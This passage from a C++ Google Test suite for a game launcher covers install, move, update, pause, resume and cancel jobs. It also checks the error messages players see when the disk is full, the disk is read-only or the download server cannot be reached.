    refresh_game_blocking(*launcher_, "mirandel");

    ASSERT_TRUE(uninstall_game_blocking(*launcher_, "mirandel"));
    EXPECT_EQ(game_settings().install_dir, std::nullopt);
    EXPECT_EQ(game_settings().moving_from, std::nullopt);
    EXPECT_FALSE(fs::exists(new_folder)) << "what the move made is gone";
    EXPECT_FALSE(fs::exists(old_folder / "bin" / "game")) << "the install is gone from the old folder";
    EXPECT_FALSE(fs::exists(core::state_dir(old_folder)));
    EXPECT_EQ(test::read_file(old_folder / "notes.txt"), "mine");
  }
}

// Pausing in the middle of a download needs a server that can hold one chunk back.
class JobsOverHttp : public Jobs {
 protected:
  // Starts an install whose download stalls on one chunk, and pauses it there.
  std::string pause_in_the_download() {
    launcher_->change_settings([](Settings& s) { s.connections = 1; });
    set_folders(game_dir());
    const std::string held = "/" + core::chunk_object_path("mirandel", v1_.manifest.chunks.back().id);
    http_.script(held, {test::Reply::serve().stall_before(std::chrono::seconds(10))});
    EXPECT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
    run_jobs();
    for (int i = 0; i < 2000 && http_.count(held) == 0; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
    EXPECT_EQ(http_.count(held), 1u);
    control_job(*launcher_, "mirandel", JobAction::Pause);
    join_jobs();
    return held;
  }
};

// The game's folder on a disk that is full (a small tmpfs, filled up): the failed install says
// so in the player's words, naming the folder and what is missing, with no system text; a
// read-only disk says what happened to the folder.
TEST_P(Jobs, AFullOrReadOnlyDiskIsToldInThePlayersWords) {
  test::TempDir root;
  const fs::path folder = root.path() / "small";
  fs::create_directories(folder);
  std::optional<test::SmallDataDisk> disk(folder);
  if (disk->ran_apart()) return;
  if (!disk->mounted()) GTEST_SKIP() << "mounting a small tmpfs is not permitted here: " << disk->why();
  publish("b1");
  ASSERT_TRUE(start());
  set_folders(folder);
  refresh_game_blocking(*launcher_, "mirandel");
  const auto failure = [&] {
    EXPECT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install) || resume_job(*launcher_, "mirandel"));
    finish_jobs();
    const GameState state = view().state;
    return std::holds_alternative<state::Error>(state) ? std::get<state::Error>(state) : state::Error{};
  };

  disk->fill();
  const state::Error full = failure();
  EXPECT_EQ(full.code, "diskSpace");
  EXPECT_EQ(full.message.rfind("The disk that holds the game's folder (" + folder.string() + ") is full.", 0), 0u)
      << full.message;
  EXPECT_NE(full.message.find("then press Retry."), std::string::npos) << full.message;
  EXPECT_EQ(full.message.find("os error"), std::string::npos) << full.message;
  EXPECT_TRUE(full.retryable);

  // Read-only: the disk mounted again over the folder, nothing to write on.
  disk.reset();
  disk.emplace(folder, MS_RDONLY);
  ASSERT_TRUE(disk->mounted()) << disk->why();
  refresh_game_blocking(*launcher_, "mirandel");
  const state::Error read_only = failure();
  EXPECT_EQ(read_only.message, "The disk that holds the game's folder (" + folder.string() +
                                   ") can only be read now. Make it writable again or choose another folder, then "
                                   "press Retry.")
      << read_only.message;
}

// A job ends as seen only with its result recorded: a view read between the end of the job and
// its closing check (the tray, a second window) shows the finished install, not "not
// installed". The closing check's channel fetch is held so that the gap stays open.
// A job whose download server has gone away tells the player what the offline check tells; the
// address and the library's words go to the log only.
TEST_P(JobsOverHttp, AJobWhoseServerWentAwayIsToldAsTheOfflineCheckTellsIt) {
  publish("b1");
  test::HttpServer gone(test::HttpServer::Listen::Later);
  fixture_.config.cdn = {gone.url()};
  ASSERT_TRUE(start());
  set_folders(game_dir());
  Capture log;
  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  finish_jobs();
  ASSERT_TRUE(runtime().job_error);
  EXPECT_EQ(*runtime().job_error, (UserError{"network", "Can’t reach the download server. Check your connection, then try again.",
                                             true, true, core::JobKind::Install}));
  const std::vector<std::string> errors = log.messages(Level::Error);
  ASSERT_EQ(errors.size(), 1u);
  EXPECT_TRUE(errors[0].starts_with("Install of mirandel failed: could not download " + gone.url() + "/")) << errors[0];
  // The library's words once, however it words them.
  const std::string refused = curl_easy_strerror(CURLE_COULDNT_CONNECT);
  const std::size_t first = errors[0].find(refused);
  EXPECT_TRUE(first != std::string::npos && errors[0].find(refused, first + 1) == std::string::npos) << errors[0];
}

TEST_P(JobsOverHttp, AFinishedInstallIsSeenAsInstalledTheMomentItsJobEnds) {
  publish("b1");
  ASSERT_TRUE(start());
  set_folders(game_dir());
  refresh_game_blocking(*launcher_, "mirandel");
  const std::string channel = "/" + core::channel_doc_path("mirandel", platform(), "live");
  const std::size_t fetched = http_.count(channel);
  http_.script(channel, {test::Reply::serve(), test::Reply::serve().stall_before(std::chrono::seconds(5))});

  ASSERT_TRUE(start_job(*launcher_, "mirandel", JobKind::Install));
  run_jobs();
  ASSERT_TRUE(eventually([&] { return !runtime().job; }));
  const GameState seen = view().state;
  EXPECT_EQ(core::json::to_compact(seen), R"({"kind":"ready","installedVersion":"b1"})");
  join_jobs();
  EXPECT_EQ(http_.count(channel), fetched + 2) << "the job and its closing check each read the channel once";
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
}

TEST_P(JobsOverHttp, APausedDownloadKeepsItsProgressAndResumeFetchesOnlyTheRest) {
  publish("b1");
  ASSERT_TRUE(start());
  const std::string held = pause_in_the_download();
  const GameRuntime paused = runtime();
  EXPECT_EQ(paused.interrupted_job, JobKind::Install);
  EXPECT_TRUE(paused.progress);
  EXPECT_FALSE(paused.job_error);
  const GameView paused_view = view();
  ASSERT_EQ(state_kind(paused_view.state), "paused");
  EXPECT_TRUE(std::get<state::Paused>(paused_view.state).progress);
  EXPECT_TRUE(fs::exists(core::staging_dir(game_dir())));

  ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
  EXPECT_EQ(runtime().job, JobKind::Install);
  finish_jobs();
  EXPECT_EQ(core::json::to_compact(view().state), R"({"kind":"ready","installedVersion":"b1"})");
  EXPECT_EQ(test::tree_of(game_dir()), test::tree_of_build(kFilesV1));
  for (const core::ManifestChunk& chunk : v1_.manifest.chunks) {
    const std::string path = "/" + core::chunk_object_path("mirandel", chunk.id);
    EXPECT_EQ(http_.count(path), path == held ? 2u : 1u) << path;
  }
  EXPECT_EQ(emitted("job-finished").size(), 1u);
}

// A job stopped once it had copied what it takes from local files, its one download held, and a
// new start: the paused view tells the figures and the percent its resumed run starts from. For a
// move, which copies from its old folder, and for an update, which copies from the installed
// build; copied bytes weigh less than downloaded ones in both percents.
TEST_P(JobsOverHttp, ThePausedViewOfANewStartShowsWhatTheResumedJobStartsFrom) {
  // b2 keeps b1's executable, has two of its files under new paths and one new file.
  const test::Files files_v2 = {{"bin/game", "game v1"},
                                {"moved/a.bin", kFilesV1.at("data/a.bin")},
                                {"moved/b.bin", kFilesV1.at("data/b.bin")},
                                {"data/e.bin", noise(5, 900)}};
  const pack::ManifestRef v2 = build("b2", files_v2);
  publish("b2");
  std::string held;
  for (const core::ManifestFile& file : v2.manifest.files) {
    if (file.path != "data/e.bin") continue;
    held = "/" + core::chunk_object_path("mirandel", v2.manifest.chunks[file.chunks[0]].id);
  }
  ASSERT_FALSE(held.empty());

  for (const bool moving : {true, false}) {
    SCOPED_TRACE(moving ? "a move" : "an update");
    ASSERT_TRUE(start());
    launcher_->change_settings([](Settings& s) { s.connections = 1; });
    const fs::path old_folder = fixture_.data() / (moving ? "move" : "update") / "old";
    const fs::path folder = moving ? fixture_.data() / "move" / "new" : old_folder;
    test::install_build(old_folder, v1_, kFilesV1);
    set_folders(folder, moving ? std::optional(old_folder) : std::nullopt);
    refresh_game_blocking(*launcher_, "mirandel");
    http_.script(held, {test::Reply::serve().stall_before(std::chrono::seconds(10)),
                        test::Reply::serve().stall_before(std::chrono::seconds(10))});

    const std::size_t asked = http_.count(held);
    const JobKind kind = moving ? JobKind::Move : JobKind::Update;
    ASSERT_TRUE(start_job(*launcher_, "mirandel", kind));
    run_jobs();
    // Every file the job copies is logged done, and the download is under way.
    const fs::path log = core::build_staging_dir(folder, "b2") / "done.log";
    const std::size_t copied = moving ? 3 : 2;
    const auto lines = [&] {
      const std::string text = fs::exists(log) ? test::read_file(log) : std::string();
      return static_cast<std::size_t>(std::count(text.begin(), text.end(), '\n'));
    };
    EXPECT_TRUE(eventually([&] { return lines() == copied && http_.count(held) == asked + 1; })) << lines();
    ASSERT_TRUE(control_job(*launcher_, "mirandel", JobAction::Pause));
    join_jobs();

    launcher_.reset();
    ASSERT_TRUE(start());
    refresh_game_blocking(*launcher_, "mirandel");
    ASSERT_EQ(state_kind(view().state), "paused");
    const std::optional<core::ProgressSnapshot> paused = runtime().progress;
    ASSERT_TRUE(paused);

    ASSERT_TRUE(resume_job(*launcher_, "mirandel"));
    run_jobs();
    // Held again at the same download: the resumed run's first snapshot of its pass is the last.
    EXPECT_TRUE(eventually([&] { return http_.count(held) == asked + 2; }));
    const std::optional<core::ProgressSnapshot> resumed = runtime().progress;
    ASSERT_TRUE(control_job(*launcher_, "mirandel", JobAction::Pause));
    join_jobs();
    ASSERT_TRUE(resumed);

    EXPECT_EQ(paused->job, kind);
    EXPECT_EQ(resumed->job, kind);
    EXPECT_EQ(resumed->phase, core::ProgressPhase::Downloading);
    EXPECT_EQ(paused->phase, resumed->phase);
    EXPECT_GT(resumed->local_done, 0u);
    EXPECT_EQ(resumed->local_done, resumed->local_total);
    EXPECT_EQ(paused->local_done, resumed->local_done);
    EXPECT_EQ(paused->local_total, resumed->local_total);
    EXPECT_EQ(paused->download_done, resumed->download_done);
    EXPECT_EQ(paused->download_total, resumed->download_total);
    EXPECT_EQ(paused->done_bytes, resumed->done_bytes);
    EXPECT_EQ(paused->total_bytes, resumed->total_bytes);
    EXPECT_GT(resumed->percent, 0.0);
    EXPECT_DOUBLE_EQ(paused->percent, resumed->percent);
    EXPECT_EQ(paused->files_done, resumed->files_done);
    EXPECT_EQ(paused->files_total, resumed->files_total);
    launcher_.reset();
  }
}

TEST_P(JobsOverHttp, CancellingAPausedDownloadRemovesItsStaging) {
  publish("b1");
  ASSERT_TRUE(start());
  pause_in_the_download();
  ASSERT_EQ(state_kind(view().state), "paused");
  control_job(*launcher_, "mirandel", JobAction::Cancel);
  EXPECT_FALSE(fs::exists(core::staging_dir(game_dir())));
  const GameRuntime r = runtime();
  EXPECT_FALSE(r.interrupted_job);
  EXPECT_FALSE(r.progress);
  EXPECT_EQ(state_kind(view().state), "notInstalled");
  EXPECT_EQ(emitted("game-changed").empty(), false);
}

INSTANTIATE_TEST_SUITE_P(ServedBy, JobsOverHttp, ::testing::Values(test::ServedBy::Http), test::served_by_param_name);

INSTANTIATE_TEST_SUITE_P(ServedBy, Jobs, ::testing::Values(test::ServedBy::LocalFolder, test::ServedBy::Http),
                         test::served_by_param_name);

}  // namespace
}  // namespace tarvo::launcher
